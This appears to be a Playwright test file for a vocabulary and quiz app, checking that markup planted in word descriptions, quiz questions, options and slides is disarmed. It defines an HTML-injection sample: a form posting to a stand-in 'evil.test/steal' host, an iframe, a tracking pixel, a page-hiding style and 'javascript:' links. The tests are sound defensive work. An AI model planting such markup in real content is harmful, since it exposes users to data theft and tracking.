import { expect, test, type Locator, type Page } from '@playwright/test';
import { decks, words } from './fixture';
import { deckCard, LATER_START, mockApi, openDecks, openMenu, seedStorage } from './helpers';

/**
 * What a hostile content source might plant in the markup the app shows: a form that would post
 * or reload the app, an input and a button, a frame, a style, a picture from elsewhere (a tracker),
 * a link that runs code, and an ordinary web link, which must open outside the app.
 */
const EVIL = 'https://evil.test';
const PLANTED =
  `<form action="${EVIL}/steal"><input name="q" value="x"><button type="submit">Win coins</button></form>` +
  `<iframe src="${EVIL}/frame"></iframe><style>ion-app { display: none }</style>` +
  `<img src="${EVIL}/pixel.gif" alt="pixel"><a href="javascript:window.planted = 1">run</a>` +
  '<a href="https://example.test/more">more</a>';

// In every word, since the cards come in an order of their own.
const plantedWords = words.map((word) => ({ ...word, wdesc: `<b>${word.wname}</b> (adj.) ${PLANTED}` }));
const plantedWord = plantedWords[0];
const content = {
  decks,
  words: plantedWords,
  quizs: [{ quiz_id: 101, quiz_name: 'Starter Quiz 1', quiz_number: 1, deck_id: 1 }],
  questions: [{ question_id: 1001, quiz_id: 101, question: `Which word means <i>truthful</i>? ${PLANTED}` }],
  options: [
    { question_id: 1001, option_text: `candid${PLANTED}`, option_is_correct: 1 },
    { question_id: 1001, option_text: 'frugal', option_is_correct: 0 },
  ],
};
const slides = [{ image: 'welcome.svg', link: 'javascript:window.planted = 2' }];

/** Everything the page asks of the planted host, and every page opened beside the app. */
async function watch(page: Page): Promise<{ evilRequests: string[]; opened: string[] }> {
  const evilRequests: string[] = [];
  const opened: string[] = [];
  page.on('request', (request) => {
    if (request.url().startsWith(EVIL)) evilRequests.push(request.url());
  });
  page.context().on('page', (other) => opened.push(other.url()));
  await page
    .context()
    .route('https://example.test/**', (route) =>
      route.fulfill({ contentType: 'text/html', body: '<p>elsewhere</p>' }),
    );
  await mockApi(page, { content, slides });
  await page.route('**/api/word-of-the-day**', (route) =>
    route.fulfill({
      contentType: 'application/json',
      headers: { 'Access-Control-Allow-Origin': '*' },
      body: JSON.stringify(plantedWord),
    }),
  );
  await seedStorage(page, LATER_START);
  return { evilRequests, opened };
}

/** The planted markup, as it must arrive: formatting and a web link only, nothing that acts. */
async function expectDisarmed(page: Page, markup: Locator): Promise<void> {
  await expect(markup.locator('form, input, button, iframe, style, script')).toHaveCount(0);
  await expect(markup.locator('img[src]')).toHaveCount(0);
  await expect(markup.locator('a[href^="javascript"]')).toHaveCount(0);
  const link = markup.locator('a[href="https://example.test/more"]');
  await expect(link).toHaveAttribute('target', '_blank');
  const away = page.context().waitForEvent('page');
  const before = page.url();
  await link.click();
  expect((await away).url()).toContain('https://example.test/more');
  expect(page.url()).toBe(before);
  await markup.getByText('run').click();
  expect(await page.evaluate(() => (window as unknown as { planted?: number }).planted)).toBeUndefined();
}

function shown(page: Page): Locator {
  return page.locator('ion-router-outlet > .ion-page:not(.ion-page-hidden)');
}

test.describe('markup planted in the content', () => {
  test('is disarmed on a word’s card', async ({ page }) => {
    const seen = await watch(page);
    await openDecks(page);
    await deckCard(page, 'Starter Words').getByRole('button', { name: 'Practice This Deck' }).click();
    await shown(page).getByRole('button', { name: 'Practice This Word Pack' }).click();
    await shown(page)
      .getByRole('button', { name: /Tap to see meaning/ })
      .first()
      .click();
    const description = shown(page).locator('.flip-card__desc').first();
    await expect(description.locator('b')).toBeVisible();
    await expectDisarmed(page, description);
    expect(seen.evilRequests).toEqual([]);
  });

  test('is disarmed in a question, and an option shows it as text', async ({ page }) => {
    const seen = await watch(page);
    await openDecks(page);
    await deckCard(page, 'Starter Words').getByRole('button', { name: 'Practice This Deck' }).click();
    await shown(page).getByRole('button', { name: 'Attempt This Quiz' }).click();
    await page.getByRole('button', { name: 'Start!' }).click();
    const question = page.locator('.quiz-slide:not([inert]) .question__text');
    await expect(question.locator('i')).toHaveText('truthful');
    // The options come in an order of their own too.
    const option = page.locator('.quiz-slide:not([inert]) .option__text').filter({ hasText: 'candid' });
    await expect(option).toContainText('candid<form');
    await expect(option.locator('*')).toHaveCount(0);
    await expectDisarmed(page, question);
    expect(seen.evilRequests).toEqual([]);
  });

  test('is disarmed in the word of the day', async ({ page }) => {
    const seen = await watch(page);
    await openDecks(page);
    const menu = await openMenu(page);
    await menu.getByText('Word of the Day').click();
    await expect(page).toHaveURL(/\/word-of-the-day$/);
    await shown(page).locator('.day-card').getByRole('heading', { name: 'abundant' }).click();
    await expect(page).toHaveURL(/\/view-word(\?|$)/);
    const description = shown(page).locator('.flip-card__desc');
    await expect(description.locator('b')).toHaveText('abundant');
    await expectDisarmed(page, description);
    expect(seen.evilRequests).toEqual([]);
  });

  test('a slide whose link would run code opens nothing', async ({ page }) => {
    const seen = await watch(page);
    await openDecks(page);
    const slide = page.locator('.slides-card img').first();
    await expect(slide).toBeVisible();
    await slide.click();
    await expect(page).toHaveURL(/\/decks$/);
    expect(await page.evaluate(() => (window as unknown as { planted?: number }).planted)).toBeUndefined();
    expect(seen.opened).toEqual([]);
  });
});
